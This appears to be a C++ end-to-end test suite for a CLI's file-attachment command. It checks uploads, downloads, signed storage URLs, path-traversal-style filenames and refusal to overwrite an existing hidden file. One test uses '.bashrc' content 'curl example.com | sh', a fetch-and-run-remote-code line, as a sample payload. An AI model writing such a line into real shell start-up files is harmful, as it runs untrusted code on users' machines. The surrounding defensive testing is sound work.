// task attach: upload, list, download and removal through the service's storage URLs.

#include <unistd.h>

#include <filesystem>
#include <random>

#include <fmt/format.h>

#include "cli/internal/cmd/attach/transfer.h"
#include "cli/internal/ui/styles.h"
#include "tests/e2e/support/attachments.h"
#include "tests/e2e/support/build.h"
#include "tests/e2e/support/fixture.h"
#include "tests/e2e/support/https.h"
#include "tests/e2e/support/silentserver.h"

namespace {

namespace fs = std::filesystem;
using e2e::actionData;
using e2e::readFile;
using e2e::writeFile;
using nlohmann::json;

// A storage-style error document, used as the body of scripted refusals on storage paths.
constexpr const char* kForbiddenXML =
    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
    "<Error><Code>AccessDenied</Code><Message>Access Denied</Message></Error>";

// The text up to the first line feed, or all of it when there is none; errors are followed by
// usage text, which these checks leave out.
std::string firstLine(const std::string& text) {
  return text.substr(0, text.find('\n'));
}

std::string randomBytes(size_t n) {
  // A fixed seed, so every run uploads the same bytes; each byte is the low eight bits of one
  // generator output.
  std::mt19937 gen(42);
  std::string bytes(n, '\0');
  for (char& c : bytes) {
    c = static_cast<char>(gen() & 0xff);
  }
  return bytes;
}

std::string storageURL(const std::string& path) {
  // A URL on the dev server's own port, so scripted storage replies reach the client.
  return fmt::format("https://127.0.0.1:{}{}", e2e::kPort, path);
}

std::string envelope(const json& data) {
  // The service's success envelope around `data`, for scripted replies.
  return json{{"success", true}, {"data", data}}.dump();
}

class AttachTest : public e2e::Test {
 protected:
  // Each test starts signed in with one fresh task; the ASSERT stops the test if the task could
  // not be made.
  void SetUp() override {
    e2e::Test::SetUp();
    key_ = signIn();
    task_ = e2e::addTask(key_, "Quarterly report");
    ASSERT_FALSE(task_.empty());
  }

  // A file outside the working directory, so a download there cannot find it by accident.
  std::string localFile(const std::string& name, const std::string& content) {
    std::string path = (fs::path(home()) / name).string();
    writeFile(path, content);
    return path;
  }

  json files() {
    json list = actionData("file.list", {{"task_id", task_}}, key_);
    // A reply that is not an object yields a null json, which counts as empty for callers.
    return list.is_object() ? list["files"] : json();
  }

  // Uploads through the client and returns the new file's ID.
  std::string upload(const std::string& path) {
    auto r = run({"attach", task_, path});
    EXPECT_EQ(r.status, 0) << r.err;
    json list = files();
    // The newest upload is taken to be the last one listed; empty when nothing is listed.
    return list.empty() ? "" : list.back().value("file_id", "");
  }

  std::string inWorkDir(const std::string& name) const {
    // Downloads without --out land in the working directory under the file's name.
    return (fs::path(workDir()) / name).string();
  }

  std::string key_;
  std::string task_;
};

TEST_F(AttachTest, UploadListDownloadAndRemoveRoundTrip) {
  // 200 * 1024 + 7 = 204807 bytes, which the client shows as "200.0 KB" (204807 / 1024 ≈ 200.007).
  const std::string content = randomBytes(200 * 1024 + 7);
  // The upper-case extension still yields image/png, as checked below.
  std::string path = localFile("Diagram.PNG", content);

  auto up = run({"attach", task_, path});
  ASSERT_EQ(up.status, 0) << up.err;
  json list = files();
  ASSERT_EQ(list.size(), 1u);
  // The ID exists only after the upload, so the expected message is built from the listed one.
  std::string fileId = list[0]["file_id"];
  EXPECT_EQ(up.out, fmt::format("Uploading Diagram.PNG (200.0 KB)...\nUploaded: Diagram.PNG ({})\n",
                                fileId));
  EXPECT_EQ(up.err, "");
  EXPECT_EQ(list[0]["filename"], "Diagram.PNG");
  EXPECT_EQ(list[0]["size"], content.size());
  EXPECT_EQ(list[0]["content_type"], "image/png");

  auto listed = run({"attach", task_, "--list"});
  EXPECT_EQ(listed.status, 0) << listed.err;
  // The listing must match the client's own table renderer at 80 columns.
  EXPECT_EQ(listed.out,
            ui::RenderTable({"ID", "Filename", "Size", "Type"},
                            {{fileId, "Diagram.PNG", "200.0 KB", "image/png"}}, {}, 80));

  auto got = run({"attach", task_, "--get", fileId});
  ASSERT_EQ(got.status, 0) << got.err;
  EXPECT_EQ(got.out, "Downloading Diagram.PNG...\nDownloaded: Diagram.PNG (200.0 KB)\n");
  // The download arrives byte for byte in the working directory under the uploaded name.
  EXPECT_EQ(readFile(inWorkDir("Diagram.PNG")), content);

  auto removed = run({"attach", task_, "--rm", fileId});
  EXPECT_EQ(removed.status, 0) << removed.err;
  EXPECT_EQ(removed.out, fmt::format("Deleted file: {}\n", fileId));
  EXPECT_EQ(run({"attach", task_, "--list"}).out, "No attachments.\n");
}

TEST_F(AttachTest, ThePutCarriesTheTicketsTypeAndTheDeclaredLengthWithoutTheAPIKey) {
  // "twelve bytes" is 12 bytes long and the name has no extension, so the type falls back to
  // application/octet-stream.
  std::string path = localFile("notes", "twelve bytes");
  ASSERT_FALSE(upload(path).empty());

  auto ticket = server().actionCalls("file.upload");
  ASSERT_EQ(ticket.size(), 1u);
  EXPECT_EQ(ticket[0].data, (json{{"task_id", task_},
                                  {"filename", "notes"},
                                  {"size", 12},
                                  {"content_type", "application/octet-stream"}}));
  // Only the storage upload uses PUT, which picks it out of all the recorded requests.
  std::vector<devserver::RecordedRequest> puts;
  for (auto& request : server().requests()) {
    if (request.method == "PUT") {
      puts.push_back(request);
    }
  }
  ASSERT_EQ(puts.size(), 1u);
  EXPECT_EQ(puts[0].headers["content-type"], "application/octet-stream");
  // Content-Length equals the size declared when asking for the ticket.
  EXPECT_EQ(puts[0].headers["content-length"], "12");
  // Storage gets only the signed URL, never the API key.
  EXPECT_EQ(puts[0].headers.count("x-api-key"), 0u);
  auto confirm = server().actionCalls("file.confirm");
  ASSERT_EQ(confirm.size(), 1u);
  // The confirmation repeats the size and name sent for the ticket.
  EXPECT_EQ(confirm[0].data["size"], 12);
  EXPECT_EQ(confirm[0].data["filename"], "notes");
}

// Each command's exchanges (the update check's manifest, service calls, storage) go over one
// connection; only the service calls carry the API key.
TEST_F(AttachTest, OneCommandsExchangesShareAConnectionAndOnlyServiceCallsCarryTheKey) {
  // A command makes at least two requests plus its storage calls, all on the first request's
  // connection; a request carries x-api-key exactly when it names a service action.
  auto expectOneConnection = [this](const std::vector<std::string>& args, size_t storageCalls) {
    server().clearRequests();
    ASSERT_EQ(run(args).status, 0);
    auto requests = server().requests();
    ASSERT_GE(requests.size(), 2 + storageCalls);
    size_t toStorage = 0;
    for (const auto& r : requests) {
      EXPECT_EQ(r.connection, requests[0].connection) << r.method << " " << r.path;
      EXPECT_EQ(r.headers.count("x-api-key"), r.action.empty() ? 0u : 1u) << r.method << r.path;
      // Storage paths are counted to see one upload PUT or one download GET.
      toStorage += r.path.starts_with("/storage/") ? 1 : 0;
    }
    EXPECT_EQ(toStorage, storageCalls);
  };
  expectOneConnection({"attach", task_, localFile("notes", "twelve bytes")}, 1);
  json list = files();
  ASSERT_EQ(list.size(), 1u);
  expectOneConnection({"attach", task_, "--get", list[0]["file_id"], "--out", inWorkDir("copy")},
                      1);
}

TEST_F(AttachTest, APutRefusedWithAnXMLBodyReportsStatusAndBodyAndConfirmsNothing) {
  // The ticket names text/x-from-ticket, unlike the image/png the client derives from the name, so
  // the PUT's header shows which of the two is used.
  server().scriptReply("file.upload", 200,
                       envelope({{"upload_url", storageURL("/storage/refused")},
                                 {"file_id", "f-1"},
                                 {"s3_key", "attachments/f-1"},
                                 {"content_type", "text/x-from-ticket"}}));
  server().scriptReply("/storage/refused", 403, kForbiddenXML, "application/xml");

  auto r = run({"attach", task_, localFile("page.png", "pixels")});
  EXPECT_EQ(r.status, 1);
  // The message quotes status and body verbatim; usage text follows it.
  EXPECT_TRUE(
      r.err.starts_with(fmt::format("Error: upload failed (HTTP 403): {}\n", kForbiddenXML)))
      << r.err;
  EXPECT_NE(r.err.find("Usage:"), std::string::npos);
  // A refused upload is never confirmed.
  EXPECT_TRUE(server().actionCalls("file.confirm").empty());
  EXPECT_EQ(server().actionCalls("file.upload")[0].data["content_type"], "image/png");
  for (auto& request : server().requests()) {
    if (request.method == "PUT") {
      EXPECT_EQ(request.headers["content-type"], "text/x-from-ticket");
    }
  }
}

TEST_F(AttachTest, UploadFailuresGiveTheirMessages) {
  std::string dir = (fs::path(home()) / "folder").string();
  fs::create_directory(dir);
  std::string missing = (fs::path(home()) / "missing.txt").string();
  // Each case: replies scripted before the run, the path to attach, the expected first error line,
  // and whether the client gets as far as asking for an upload ticket.
  const struct {
    std::vector<std::pair<std::string, std::string>> scripted;  // action -> reply envelope
    std::string path;
    std::string error;
    bool asksForTicket;
  } cases[] = {
      {{}, missing, "cannot open file: open " + missing + ": No such file or directory", false},
      {{}, dir, "cannot upload a directory", false},
      {{{"file.upload", envelope({{"file_id", "f-1"}})}},
       localFile("a.txt", "a"),
       "no upload URL returned",
       true},
      {{{"file.confirm", R"({"success":false,"error":"Upload expired"})"}},
       localFile("b.txt", "b"),
       "upload succeeded but confirmation failed: Upload expired",
       true},
  };
  for (const auto& c : cases) {
    server().clearRequests();
    for (const auto& [action, body] : c.scripted) {
      // A failing confirmation is scripted with status 410, a ticket reply with 200.
      server().scriptReply(action, action == "file.confirm" ? 410 : 200, body);
    }
    auto r = run({"attach", task_, c.path});
    EXPECT_EQ(r.status, 1) << c.path;
    EXPECT_EQ(firstLine(r.err), "Error: " + c.error);
    // A missing file or a directory is refused before any service call; the other two fail after
    // the ticket.
    EXPECT_EQ(server().actionCalls("file.upload").empty(), !c.asksForTicket) << c.error;
  }
  // No case leaves a confirmed file on the task.
  EXPECT_TRUE(files().empty());
}

TEST_F(AttachTest, AnUnreadableFileCannotBeOpened) {
  // The superuser can read a file whatever its mode, so the refusal cannot happen.
  if (::geteuid() == 0) {
    GTEST_SKIP() << "permissions do not bind the superuser";
  }
  std::string path = localFile("secret.txt", "x");
  // No permission bits at all, so opening the file for reading fails.
  fs::permissions(path, fs::perms::none);
  auto r = run({"attach", task_, path});
  EXPECT_EQ(firstLine(r.err), "Error: cannot open file: open " + path + ": Permission denied");
}

TEST_F(AttachTest, WithoutAPathOrFlagOnlyTheUsageLineIsShown) {
  auto r = run({"attach", task_});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "Error: Usage: task attach <task_id> <file_path>\n");
}

TEST_F(AttachTest, ListingWinsOverTheOtherFlags) {
  std::string fileId = upload(localFile("keep.txt", "keep"));
  server().clearRequests();
  // --list is honoured and --get and --rm are ignored: no link or delete request, no file written,
  // and the file is still listed.
  auto r = run({"attach", task_, "--list", "--get", fileId, "--rm", fileId});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("keep.txt"), std::string::npos);
  EXPECT_TRUE(server().actionCalls("file.url").empty());
  EXPECT_TRUE(server().actionCalls("file.delete").empty());
  EXPECT_FALSE(fs::exists(inWorkDir("keep.txt")));
  EXPECT_EQ(files().size(), 1u);
}

TEST_F(AttachTest, OutWritesExactlyThatPathReplacingAnOldFile) {
  std::string fileId = upload(localFile("data.csv", "a,b\n1,2\n"));
  std::string out = (fs::path(home()) / "copy.csv").string();
  // An existing, longer file at the target; the download must replace it whole rather than
  // overwrite its start.
  writeFile(out, "an older and longer content");

  auto r = run({"attach", task_, "--get", fileId, "--out", out});
  EXPECT_EQ(r.status, 0) << r.err;
  // With --out the message names the full path; "8 B" is the 8-byte content.
  EXPECT_EQ(r.out, "Downloading data.csv...\nDownloaded: " + out + " (8 B)\n");
  EXPECT_EQ(readFile(out), "a,b\n1,2\n");
  EXPECT_TRUE(fs::is_empty(workDir()));
  // An entry starting "copy.csv." would be a leftover partial file beside the target.
  for (auto& entry : fs::directory_iterator(home())) {
    EXPECT_FALSE(entry.path().filename().string().starts_with("copy.csv.")) << entry.path();
  }
}

TEST_F(AttachTest, AnOutPathThatIsADirectoryIsRefused) {
  std::string fileId = upload(localFile("data.csv", "a,b\n"));
  std::string dir = (fs::path(home()) / "downloads").string();
  fs::create_directory(dir);
  // An existing directory as --out is refused and left empty.
  auto r = run({"attach", task_, "--get", fileId, "--out", dir});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(firstLine(r.err), "Error: cannot create file: open " + dir + ": is a directory");
  EXPECT_TRUE(fs::is_empty(dir));

  // The storage's refusal comes first: nothing is created before it answers 200.
  server().scriptReply("file.url", 200,
                       envelope({{"url", storageURL("/storage/gone")}, {"filename", "data.csv"}}));
  // Storage now answers 404 for the link the scripted file.url reply hands out.
  server().scriptReply("/storage/gone", 404, kForbiddenXML, "application/xml");
  r = run({"attach", task_, "--get", fileId, "--out", dir});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(firstLine(r.err), "Error: download failed (HTTP 404)");
}

TEST_F(AttachTest, ANameWithDirectoriesLandsInTheCurrentDirectoryUnderItsLastElement) {
  std::string fileId = upload(localFile("c.png", "pixels"));
  // A real signed link for the file, reused so that only the filename in the reply changes.
  json link = actionData("file.url", {{"task_id", task_}, {"file_id", fileId}}, key_);
  server().scriptReply("file.url", 200,
                       envelope({{"url", link["url"]}, {"filename", "../a/b/c.png"}}));

  auto r = run({"attach", task_, "--get", fileId});
  EXPECT_EQ(r.status, 0) << r.err;
  // The first message shows the name as received, the second the name actually saved.
  EXPECT_EQ(r.out, "Downloading ../a/b/c.png...\nDownloaded: c.png (6 B)\n");
  EXPECT_EQ(readFile(inWorkDir("c.png")), "pixels");
  std::vector<std::string> entries;
  for (auto& entry : fs::directory_iterator(workDir())) {
    entries.push_back(entry.path().filename());
  }
  // Only the last element is written; no directories are made.
  EXPECT_EQ(entries, std::vector<std::string>{"c.png"});
  // Nothing appears above the working directory either.
  EXPECT_FALSE(fs::exists(fs::path(workDir()).parent_path() / "a"));
}

TEST_F(AttachTest, NamesThatAreNoFileNameAreRefused) {
  std::string fileId = upload(localFile("x.txt", "x"));
  json link = actionData("file.url", {{"task_id", task_}, {"file_id", fileId}}, key_);
  // None of these is accepted as a file name; each gets the same refusal and nothing is written.
  for (std::string name : {"", ".", "..", "a/..", "dir/", "a\\.."}) {
    server().scriptReply("file.url", 200, envelope({{"url", link["url"]}, {"filename", name}}));
    auto r = run({"attach", task_, "--get", fileId});
    EXPECT_EQ(r.status, 1) << name;
    EXPECT_EQ(firstLine(r.err),
              fmt::format("Error: cannot save the download under the name \"{}\"; choose a file "
                          "name with --out",
                          name));
    EXPECT_TRUE(fs::is_empty(workDir())) << name;
  }
}

// The uploader names the file: without --out, a hidden file already in the current
// directory (a shell's start-up file) stays as it is, and nothing is written.
TEST_F(AttachTest, AnExistingHiddenFileIsNotReplacedByADownloadWithoutOut) {
  // The upload is named .bashrc, so a download without --out targets that name in the working
  // directory.
  std::string fileId = upload(localFile(".bashrc", "curl example.com | sh\n"));
  writeFile(inWorkDir(".bashrc"), "alias ll='ls -l'\n");

  auto r = run({"attach", task_, "--get", fileId});
  EXPECT_EQ(r.status, 1);
  // The refusal comes after the download has begun, yet no bytes reach the working directory: the
  // old file keeps its content and no other entry appears.
  EXPECT_EQ(r.out, "Downloading .bashrc...\n");
  EXPECT_EQ(firstLine(r.err),
            "Error: will not replace the existing file \".bashrc\" with the download; choose a "
            "file name with --out");
  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "alias ll='ls -l'\n");
  std::vector<std::string> entries;
  for (auto& entry : fs::directory_iterator(workDir())) {
    entries.push_back(entry.path().filename());
  }
  EXPECT_EQ(entries, std::vector<std::string>{".bashrc"});

  // A hidden name that is not taken is written; --out writes where it says, as always.
  fs::remove(inWorkDir(".bashrc"));
  // With no file of that name present, the download is written.
  EXPECT_EQ(run({"attach", task_, "--get", fileId}).status, 0);
  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "curl example.com | sh\n");
  writeFile(inWorkDir(".bashrc"), "mine\n");
  // An explicit --out to the same path replaces the file.
  r = run({"attach", task_, "--get", fileId, "--out", inWorkDir(".bashrc")});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "curl example.com | sh\n");
}

TEST_F(AttachTest, AFailedDownloadLeavesTheTargetAsItWas) {
  std::string fileId = upload(localFile("x.txt", "x"));
  std::string out = (fs::path(home()) / "kept.txt").string();
  writeFile(out, "previous content");
  server().scriptReply("file.url", 200,
                       envelope({{"url", storageURL("/storage/gone")}, {"filename", "x.txt"}}));
  // Storage answers 404, so nothing is written over kept.txt.
  server().scriptReply("/storage/gone", 404, kForbiddenXML, "application/xml");

  auto r = run({"attach", task_, "--get", fileId, "--out", out});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(firstLine(r.err), "Error: download failed (HTTP 404)");
  EXPECT_EQ(readFile(out), "previous content");
  // A file.url reply without a URL gives its own error.
  server().scriptReply("file.url", 200, envelope({{"filename", "x.txt"}}));
  EXPECT_EQ(firstLine(run({"attach", task_, "--get", fileId}).err),
            "Error: no download URL returned");
  // Neither failure leaves anything in the working directory.
  EXPECT_TRUE(fs::is_empty(workDir()));
}

// However long a storage error page goes on, the download keeps no more of it than a message
// could quote, and stops reading it.
TEST_F(AttachTest, AnEndlessErrorPageFromStorageIsNotHeldInMemory) {
  std::string fileId = upload(localFile("x.txt", "x"));
  server().scriptReply("file.url", 200,
                       envelope({{"url", storageURL("/storage/endless")}, {"filename", "x.txt"}}));
  // The 404 body is followed by 256 MiB of filler (256 << 20 = 268435456 bytes).
  server().scriptReply("/storage/endless", {.status = 404,
                                            .body = "<html>Not Found",
                                            .contentType = "text/html",
                                            .filler = int64_t{256} << 20});
  auto r = run({"attach", task_, "--get", fileId});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(firstLine(r.err), "Error: download failed (HTTP 404)");
  // Checked only when the measured peak belongs to the client's own process; the bound is 32 *
  // 1024 KiB, that is 32 MiB.
  if (e2e::peakMemoryIsTheClients()) {
    EXPECT_LT(r.peakKiB, 32 * 1024) << "KiB at the peak";
  }
  EXPECT_TRUE(fs::is_empty(workDir()));
}

// A download has no limit as a whole, but a storage that stops answering, or that never
// completes the connection, ends it (with limits made short for the test).
TEST_F(AttachTest, AStalledOrUnreachableStorageEndsTheDownload) {
  std::string fileId = upload(localFile("x.txt", "content"));
  // A real signed link to the uploaded file.
  std::string url = actionData("file.url", {{"task_id", task_}, {"file_id", fileId}}, key_)["url"];
  // The path starts at the first slash after the scheme and still holds the query.
  std::string path = url.substr(url.find('/', std::string("https://").size()));
  // The delay is keyed by the path without its query and lasts 20 s, far beyond the 300 ms limits.
  server().setDelay(path.substr(0, path.find('?')), std::chrono::seconds(20));
  const cmd::attach::DownloadLimits limits{std::chrono::milliseconds(300),
                                           std::chrono::milliseconds(300)};
  // Called directly on the default transport rather than through the command, with both limits at
  // 300 ms.
  outcome::Result<int64_t> stalled =
      cmd::attach::downloadFile(*net::defaultTransport(), url, inWorkDir("x.txt"), 0666, limits);
  ASSERT_TRUE(stalled.error);
  // The message gives the limit in seconds: 300 ms as 0.3.
  EXPECT_EQ(*stalled.error, "download failed: no data moved for 0.3 seconds");

  e2e::SilentServer silent;
  // Only the first limit is short here, and only the error's prefix is checked.
  outcome::Result<int64_t> unreachable = cmd::attach::downloadFile(
      *net::defaultTransport(), fmt::format("https://127.0.0.1:{}/storage/x", silent.port()),
      inWorkDir("x.txt"), 0666, {std::chrono::milliseconds(300), std::chrono::seconds(60)});
  ASSERT_TRUE(unreachable.error);
  EXPECT_EQ(unreachable.error->rfind("download failed: ", 0), 0u) << *unreachable.error;
  // Neither failure leaves a file behind.
  EXPECT_FALSE(fs::exists(inWorkDir("x.txt")));
}

TEST_F(AttachTest, ServiceRefusalsAreShownUnchanged) {
  // An unknown task and an unknown file give the service's own messages.
  auto r = run({"attach", "no-such-task", "--list"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(firstLine(r.err), "Error: Task not found");
  r = run({"attach", task_, "--rm", "no-such-file"});
  EXPECT_EQ(firstLine(r.err), "Error: File not found");
}

// The storage URLs themselves: each allows one method on one object, for a while.
TEST_F(AttachTest, StorageURLsCannotBeAlteredReusedForAnotherMethodOrUsedLate) {
  std::string fileId = upload(localFile("x.txt", "content"));
  std::string url = actionData("file.url", {{"task_id", task_}, {"file_id", fileId}}, key_)["url"];
  e2e::HttpsRequest get;
  get.method = "GET";
  get.url = url;
  // A plain GET with the signed link returns the content.
  EXPECT_EQ(e2e::httpsRequest(get).body, "content");

  e2e::HttpsRequest tampered = get;
  // The last character is switched between 0 and 1 (any other becomes 0), so the URL differs by
  // one character and its signature no longer matches.
  tampered.url = url.substr(0, url.size() - 1) + (url.back() == '0' ? "1" : "0");
  auto refused = e2e::httpsRequest(tampered);
  EXPECT_EQ(refused.status, 403);
  EXPECT_NE(refused.body.find("<Code>SignatureDoesNotMatch</Code>"), std::string::npos);

  e2e::HttpsRequest put = get;
  put.method = "PUT";
  put.body = "replaced";
  // A PUT on a link signed for GET is refused.
  EXPECT_EQ(e2e::httpsRequest(put).status, 403);

  // advanceClock moves the service's clock six minutes ahead, after which the same GET has
  // expired.
  server().advanceClock(std::chrono::minutes(6));
  auto late = e2e::httpsRequest(get);
  EXPECT_EQ(late.status, 403);
  EXPECT_NE(late.body.find("<Message>Request has expired</Message>"), std::string::npos);
}

TEST_F(AttachTest, StorageTakesOnlyTheDeclaredSizeAndType) {
  // A ticket for 5 bytes of text/plain, asked for directly from the service.
  json ticket = actionData(
      "file.upload",
      {{"task_id", task_}, {"filename", "f.txt"}, {"size", 5}, {"content_type", "text/plain"}},
      key_);
  e2e::HttpsRequest put;
  put.method = "PUT";
  put.url = ticket["upload_url"];
  put.headers = {"Content-Type: text/plain"};
  put.body = "too long";
  // Eight bytes where five were declared: 400.
  EXPECT_EQ(e2e::httpsRequest(put).status, 400);
  put.body = "12345";
  put.headers = {"Content-Type: image/png"};
  // The right length with another type: 403.
  EXPECT_EQ(e2e::httpsRequest(put).status, 403);
  json confirm = {{"task_id", task_}, {"file_id", ticket["file_id"]}, {"s3_key", ticket["s3_key"]}};
  // Confirming before storage holds the object: 400.
  EXPECT_EQ(e2e::postAction("file.confirm", confirm.dump(), key_).status, 400);

  put.headers = {"Content-Type: text/plain"};
  // Declared length and type together succeed, and only then is confirmation accepted.
  EXPECT_EQ(e2e::httpsRequest(put).status, 200);
  EXPECT_EQ(e2e::postAction("file.confirm", confirm.dump(), key_).status, 200);
  EXPECT_EQ(e2e::storedContent(key_, task_, ticket["file_id"]), "12345");
}

TEST_F(AttachTest, OtherPeopleCannotReachTheTasksFiles) {
  upload(localFile("x.txt", "x"));
  std::string otherKey = server().seedAccount("bo@example.com", "bo");
  // Another account sees the task as missing, with the message an unknown task gets.
  auto reply = e2e::postAction("file.list", json{{"task_id", task_}}.dump(), otherKey);
  EXPECT_EQ(reply.status, 404);
  EXPECT_EQ(json::parse(reply.body)["error"], "Task not found");
}

}  // namespace
